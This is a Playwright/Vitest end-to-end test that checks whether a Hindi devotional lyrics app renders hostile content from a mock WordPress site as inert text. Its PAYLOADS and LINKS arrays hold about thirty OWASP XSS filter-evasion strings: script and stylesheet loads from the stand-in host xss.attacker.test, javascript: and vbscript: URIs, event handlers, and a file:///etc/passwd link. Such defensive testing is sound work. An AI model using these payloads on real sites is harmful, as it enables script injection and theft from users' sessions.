import { mkdirSync, mkdtempSync, rmSync } from 'node:fs';
import { tmpdir } from 'node:os';
import path from 'node:path';
import { fileURLToPath } from 'node:url';
import type { BrowserContext, Page } from 'playwright-core';
import { beforeAll, describe, expect, it } from 'vitest';
import { packageSnapshot } from '@/app/testing/testSupport';
import { COPY_BY_LANGUAGE } from '@/copy/copyCatalogue';
import { startContentSite, type ContentSite } from '../tools/content-site/server';
import { toWordPressCatalog, type SourceCategory, type SourcePost } from '../tools/content-site/wordpress';
import { APP_PAGE_CONFIG } from './support/appPages';
import { nextFrames } from './support/pageChecks';
import { servePages } from './support/server';
import { useServedPages } from './support/suitePages';

/**
 * The whole app in Chromium, its start-up refresh reading a content site whose category
 * names, post titles and lyrics carry the OWASP XSS filter-evasion payloads. Drawn in the
 * category list, a category's posts, the reader, the search results and the home screen,
 * nothing may run, no payload may become an element, and a link in the lyrics opens only
 * when it is http, https or mailto.
 */

const pagesDir = fileURLToPath(new URL('./pages', import.meta.url));
const shotsDir = process.env.XSS_SHOTS_DIR ?? '/tmp/shots/J';
const EN = COPY_BY_LANGUAGE.en;

// Each payload reports to `window.__xss` (or asks for a page of the attacker's host) if it runs.
const RUN = "window.__xss=(window.__xss||[]).concat('ran')";
const PAYLOADS = [
  `<SCRIPT SRC=https://xss.attacker.test/xss.js></SCRIPT>`,
  `<IMG SRC="javascript:${RUN};">`,
  `<IMG SRC=JaVaScRiPt:${RUN}>`,
  `<IMG SRC=\`javascript:${RUN}\`>`,
  `<a onmouseover="${RUN}">xxs link</a>`,
  `<IMG """><SCRIPT>${RUN}</SCRIPT>"\\>`,
  `<IMG SRC=# onmouseover="${RUN}">`,
  `<IMG SRC=/ onerror="${RUN}"></img>`,
  `<img src=x onerror="&#0000106&#0000097&#0000118&#0000097&#0000115&#0000099&#0000114&#0000105&#0000112&#0000116&#0000058&#0000097&#0000108&#0000101&#0000114&#0000116&#0000040&#0000039&#0000088&#0000083&#0000083&#0000039&#0000041">`,
  `<IMG SRC=&#106;&#97;&#118;&#97;&#115;&#99;&#114;&#105;&#112;&#116;&#58;&#97;&#108;&#101;&#114;&#116;&#40;&#39;&#88;&#83;&#83;&#39;&#41;>`,
  `<IMG SRC="jav&#x09;ascript:${RUN};">`,
  `<IMG SRC=" &#14;  javascript:${RUN};">`,
  `<SCRIPT/XSS SRC="https://xss.attacker.test/xss.js"></SCRIPT>`,
  `<BODY onload!#$%&()*~+-_.,:;?@[/|\\]^\`=${RUN}>`,
  `<<SCRIPT>${RUN};//\\<</SCRIPT>`,
  `<iframe src=https://xss.attacker.test/scriptlet.html <`,
  `\\";${RUN};//`,
  `</TITLE><SCRIPT>${RUN};</SCRIPT>`,
  `<INPUT TYPE="IMAGE" SRC="javascript:${RUN};">`,
  `<BODY BACKGROUND="javascript:${RUN}">`,
  `<svg/onload=${RUN}>`,
  `<LINK REL="stylesheet" HREF="https://xss.attacker.test/xss.css">`,
  `<STYLE>@import'https://xss.attacker.test/xss.css';</STYLE>`,
  `<META HTTP-EQUIV="refresh" CONTENT="0;url=javascript:${RUN};">`,
  `<TABLE BACKGROUND="javascript:${RUN}">`,
  `<DIV STYLE="background-image: url(https://xss.attacker.test/bg.png)">`,
  `<OBJECT TYPE="text/x-scriptlet" DATA="https://xss.attacker.test/scriptlet.html"></OBJECT>`,
  `<EMBED SRC="data:image/svg+xml;base64,PHN2ZyB4bWxuczpzdmc9Imh0dH A6Ly93d3cudzMub3JnLzIwMDAvc3ZnIiB4bWxucz0iaHR0cDovL3d3dy53My5vcmcv MjAwMC9zdmciIHhtbG5zOnhsaW5rPSJodHRwOi8vd3d3LnczLm9yZy8xOTk5L3hs aW5rIiB2ZXJzaW9uPSIxLjAiIHg9IjAiIHk9IjAiIHdpZHRoPSIxOTQiIGhlaWdodD0iMjAw IiBpZD0ieHNzIj48c2NyaXB0IHR5cGU9InRleHQvZWNtYXNjcmlwdCI+YWxlcnQoIlh TUyIpOzwvc2NyaXB0Pjwvc3ZnPg==" type="image/svg+xml" AllowScriptAccess="always"></EMBED>`,
  `<BASE HREF="javascript:${RUN};//">`,
  `<IMG SRC="https://xss.attacker.test/x.png" onerror="${RUN}">`,
  `<details open ontoggle=${RUN}>`,
  `"><img src=x onerror=${RUN}>`,
];

// Links in the lyrics, and whether the app may hand them to the system.
const LINKS: readonly (readonly [string, boolean])[] = [
  ['https://example.org/aarti/', true],
  ['http://example.org/bhajan/', true],
  ['mailto:seva@example.org', true],
  [`javascript:${RUN}`, false],
  [`JaVaScRiPt:${RUN}`, false],
  [`&#x6A;avascript:${RUN}`, false],
  [` javascript:${RUN}`, false],
  ['vbscript:msgbox(1)', false],
  ['data:text/html;base64,PHNjcmlwdD5hbGVydCgxKTwvc2NyaXB0Pg==', false],
  ['//xss.attacker.test/', false],
  ['file:///etc/passwd', false],
];

const WORDS = ['राम', 'कृष्ण', 'शिव', 'हनुमान', 'गणेश', 'दुर्गा'];

function siteCatalog() {
  // Category names: a payload after a word, so each is told from the others.
  const categories: SourceCategory[] = WORDS.map((word, index) => ({
    id: index + 1,
    name: `${word} ${PAYLOADS[index]}`,
    slug: `c-${index + 1}`,
    description: '',
    order: index + 1,
    visible: true,
  }));
  const now = Date.now();
  const links = LINKS.map(
    ([href], index) => `<p><a href="${href.replace(/"/g, '&quot;')}">कड़ी ${index + 1}</a></p>`,
  ).join('');
  const posts: SourcePost[] = PAYLOADS.map((payload, index) => ({
    id: 100 + index,
    // Titles come raw, as a hostile site may send them, not entity-encoded as WordPress does.
    title: `भजन ${index + 1} ${payload}`,
    slug: `p-${index}`,
    link: `https://example.org/p-${index}/`,
    publishedAt: new Date(now - (index + 1) * 3_600_000).toISOString(),
    categories: [1 + (index % WORDS.length)],
    // The first post carries the links and every payload; an unclosed payload may swallow what follows
    // it, as it would in a browser, so the lines to press come first.
    html: `<p>श्री रामचन्द्र कृपालु भजु मन ${index + 1}</p><p>हरण भवभय दारुणम्</p>${index === 0 ? `${links}${PAYLOADS.join('<br>')}` : payload}`,
  }));
  const wordPress = toWordPressCatalog(categories, posts);
  // The stand-in encodes like WordPress; a hostile site does not.
  return {
    categories: wordPress.categories.map((category, index) => ({ ...category, name: categories[index]!.name })),
    posts: wordPress.posts.map((post) => ({
      ...post,
      title: { rendered: posts.find((source) => source.id === post.id)!.title },
    })),
  };
}

describe('OWASP filter-evasion payloads from the content site, drawn in Chromium', () => {
  let assets: string;
  let site: ContentSite;
  let context: BrowserContext;
  let page: Page;
  const foreignRequests: string[] = [];
  const dialogs: string[] = [];

  const served = useServedPages(() => servePages({ root: pagesDir, publicDir: assets, config: APP_PAGE_CONFIG }), {
    before: async () => {
      mkdirSync(shotsDir, { recursive: true });
      assets = mkdtempSync(path.join(tmpdir(), 'e2e-xss-'));
      await packageSnapshot(assets, []);
      site = await startContentSite(siteCatalog());
    },
    after: async () => {
      await site?.close();
      if (assets) rmSync(assets, { recursive: true, force: true });
    },
  });

  beforeAll(async () => {
    context = await served.browser().newContext({ viewport: { width: 412, height: 860 } });
    // Only the app and its content site are reachable; anything else asked for is a payload at work.
    await context.route('**/*', (route) => {
      const url = route.request().url();
      if (url.startsWith(served.url()) || url.startsWith(site.url) || url.startsWith('blob:')) return route.continue();
      foreignRequests.push(url);
      return route.abort();
    });
    // What the system is asked to open is recorded and not opened.
    await context.addInitScript(() => {
      const opened: string[] = [];
      Object.assign(window, { __opened: opened });
      window.open = (url?: string | URL) => {
        opened.push(String(url));
        return null;
      };
    });
    page = await context.newPage();
    page.on('dialog', (dialog) => {
      dialogs.push(dialog.message());
      void dialog.dismiss();
    });
    // The first start's refresh stores the site's content; every test then starts the app again.
    await openApp('CategoriesTab');
  });

  const shot = (name: string) => page.screenshot({ path: path.join(shotsDir, `xss-${name}.png`) });
  // Screens under the one on top stay in the document, hidden.
  const shown = (text: string) => page.getByText(text, { exact: true }).filter({ visible: true }).first();

  /** A fresh start of the app; the first one's refresh brings the site's content in. */
  async function openApp(tab: string, lang = 'en', mode = 'light'): Promise<void> {
    await page.goto(`${served.url()}catalog.html?site=${encodeURIComponent(site.url)}&lang=${lang}&mode=${mode}`);
    await page.getByTestId(`tab-${tab}`).click();
    // The site's content, once the first start's refresh has stored it.
    if (tab !== 'SearchTab') await shown(`राम ${PAYLOADS[0]}`).waitFor();
  }

  /** Nothing ran and no payload became an element, attribute or request, anywhere in the document. */
  async function expectInert(where: string): Promise<void> {
    // A payload that became an image would have fetched it and run its handler by the time every image has
    // loaded or failed.
    await page.waitForFunction(() =>
      [...document.images].filter((image) => image.loading !== 'lazy').every((image) => image.complete),
    );
    await nextFrames(page);
    const found = await page.evaluate(() => {
      const root = document.body;
      const all = [root, ...root.querySelectorAll('*')];
      return {
        ran: (window as unknown as { __xss?: string[] }).__xss ?? [],
        handlers: all.flatMap((element) =>
          element
            .getAttributeNames()
            .filter((name) => name.toLowerCase().startsWith('on'))
            .map((name) => `${element.tagName}.${name}`),
        ),
        elements: [
          ...root.querySelectorAll(
            'script, iframe, object, embed, frame, frameset, base, meta, link, style:not([id^="react-native"]), input[type="image" i], table, details, svg[onload]',
          ),
        ]
          .filter((element) => element.closest('[data-testid]') !== null || /xss|javascript/i.test(element.outerHTML))
          .map((element) => element.outerHTML.slice(0, 80)),
        urls: all.flatMap((element) =>
          ['src', 'href', 'background', 'data', 'action', 'formaction']
            .map((name) => element.getAttribute(name))
            .filter(
              (value): value is string =>
                value !== null && /javascript:|vbscript:|xss\.attacker|^data:text/i.test(value),
            ),
        ),
      };
    });
    expect({ where, ...found, dialogs, foreignRequests }).toEqual({
      where,
      ran: [],
      handlers: [],
      elements: [],
      urls: [],
      dialogs: [],
      foreignRequests: [],
    });
  }

  it('lists the category names as text', async () => {
    await openApp('CategoriesTab');
    await shown(`राम ${PAYLOADS[0]}`).waitFor();
    for (const [index, word] of WORDS.entries()) await shown(`${word} ${PAYLOADS[index]}`).waitFor();
    await shot('categories-light-en');
    await expectInert('category list');
  });

  it("lists a category's post titles as text", async () => {
    await openApp('CategoriesTab');
    // The list shows the posts stored when it opened, and this start's refresh may still be
    // storing the site's older ones: open it again until the category's six posts are all there.
    const titles = [0, 6, 12, 18, 24, 30].map((index) => shown(`भजन ${index + 1} ${PAYLOADS[index]}`));
    await expect
      .poll(
        async () => {
          await shown(`राम ${PAYLOADS[0]}`).click();
          await titles[0]!.waitFor();
          const counts = await Promise.all(titles.map((title) => title.count()));
          const complete = counts.every((count) => count > 0);
          if (!complete) await page.goBack();
          return complete;
        },
        { interval: 500 },
      )
      .toBe(true);
    await shot('posts-light-en');
    await expectInert('post list');
  });

  it('shows a hostile title and lyrics as text in the reader, and opens only http, https and mailto links', async () => {
    await openApp('CategoriesTab');
    await shown(`राम ${PAYLOADS[0]}`).click();
    await shown(`भजन 1 ${PAYLOADS[0]}`).click();
    const lyrics = page.getByTestId('lyrics');
    await lyrics.waitFor();
    await shown(`भजन 1 ${PAYLOADS[0]}`).waitFor();
    await lyrics.getByText('श्री रामचन्द्र कृपालु भजु मन 1', { exact: false }).waitFor();
    await shot('reader-light-en');
    // Hover and press the lines where handlers would sit.
    await lyrics.hover();
    await lyrics.getByText('हरण भवभय दारुणम्').click();
    for (const [index] of LINKS.entries()) {
      const link = lyrics.getByText(`कड़ी ${index + 1}`, { exact: true });
      await link.scrollIntoViewIfNeeded();
      await link.click();
      // A refused link may raise a notice over the lyrics; it is put away before the next one.
      const dismiss = page.getByTestId('notice-dismiss');
      if (await dismiss.isVisible()) await dismiss.click();
    }
    await expect
      .poll(() => page.evaluate(() => (window as unknown as { __opened: string[] }).__opened.length))
      .toBeGreaterThan(0);
    const opened = await page.evaluate(() => (window as unknown as { __opened: string[] }).__opened);
    expect(opened.filter((url) => !/^(https?:\/\/|mailto:)/i.test(url))).toEqual([]);
    expect(opened).toEqual(
      expect.arrayContaining(['https://example.org/aarti/', 'http://example.org/bhajan/', 'mailto:seva@example.org']),
    );
    await expectInert('reader');
    await page.getByRole('button', { name: EN.NAVIGATION_COPY.header.back }).filter({ visible: true }).first().click();
    await shown(`भजन 1 ${PAYLOADS[0]}`).waitFor();
  });

  it('lists search results as text', async () => {
    await openApp('SearchTab');
    const input = page.getByTestId('search-input');
    await input.waitFor();
    await input.fill('भजन');
    await page.keyboard.press('Enter');
    await page.getByTestId('search-results').waitFor();
    await page
      .getByTestId('search-results')
      .getByText(/^भजन \d+ /)
      .first()
      .waitFor();
    await shot('search-results-light-en');
    await expectInert('search results');
  });

  it('draws the home screen over the same content', async () => {
    await openApp('HomeTab');
    await shown(`राम ${PAYLOADS[0]}`).waitFor();
    await shot('home-light-en');
    await expectInert('home');
  });

  it.each([
    ['dark', 'hi'],
    ['light', 'hi'],
  ])('stays inert in the %s theme and %s', async (mode, lang) => {
    await openApp('CategoriesTab', lang, mode);
    await shown(`राम ${PAYLOADS[0]}`).waitFor();
    await shot(`categories-${mode}-${lang}`);
    await shown(`राम ${PAYLOADS[0]}`).click();
    await shown(`भजन 1 ${PAYLOADS[0]}`).click();
    await page.getByTestId('lyrics').waitFor();
    await shot(`reader-${mode}-${lang}`);
    await expectInert(`reader ${mode} ${lang}`);
  });
});
